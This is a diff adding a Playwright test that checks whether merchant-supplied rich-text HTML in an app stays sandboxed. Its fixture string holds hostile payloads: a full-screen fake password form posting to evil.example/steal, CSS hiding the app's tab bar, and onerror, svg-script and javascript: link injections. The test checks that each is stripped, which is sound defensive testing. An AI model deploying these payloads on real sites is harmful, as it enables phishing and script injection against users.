@@ -132,3 +132,31 @@ test('a merchant tab bar replaces the workspace page with the tapped tab', async
   );
   expect(depth).toBe(1);
 });
+
+test('merchant HTML stays inside its view: no overlay over the bars, no form, no script', async ({
+  page,
+}) => {
+  await seedStorage(page, session);
+  await sampleOn(page, '/pages/user/home/homemine/homemine', 'richTextView', {
+    nodes:
+      '<style>.native-tab-bar{display:none!important}</style>' +
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:20px">请输入登录密码' +
+      '<form action="https://evil.example/steal" method="post"><input type="password"><button>登录</button></form></div>' +
+      '<img src="x" onerror="window.__hit=1"><svg><script>window.__hit=2</script></svg>' +
+      '<a href="javascript:window.__hit=3">看</a><p style="text-align:center;color:#e4393c">实木桌面</p>',
+  });
+  const view = sample(page, '.rich-text-view');
+  await expect(view).toContainText('实木桌面');
+  await expect(page.locator('.native-tab-bar')).toBeVisible();
+  await expect(view.locator('form, input, button, style, svg, script, [onerror]')).toHaveCount(0);
+  await expect(view.locator('p')).toHaveCSS('text-align', 'center');
+  // What sits at the top and the bottom of the screen is the app's own, not the merchant's.
+  const hits = await page.evaluate(() =>
+    [10, 406, 790].map((y) => !!document.elementFromPoint(187, y)?.closest('.rich-text-view')),
+  );
+  expect(hits[0]).toBe(false);
+  expect(hits[2]).toBe(false);
+  await view.getByText('看').click();
+  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
+  await page.screenshot({ path: 'test-results/rich-text-hostile.png' });
+});
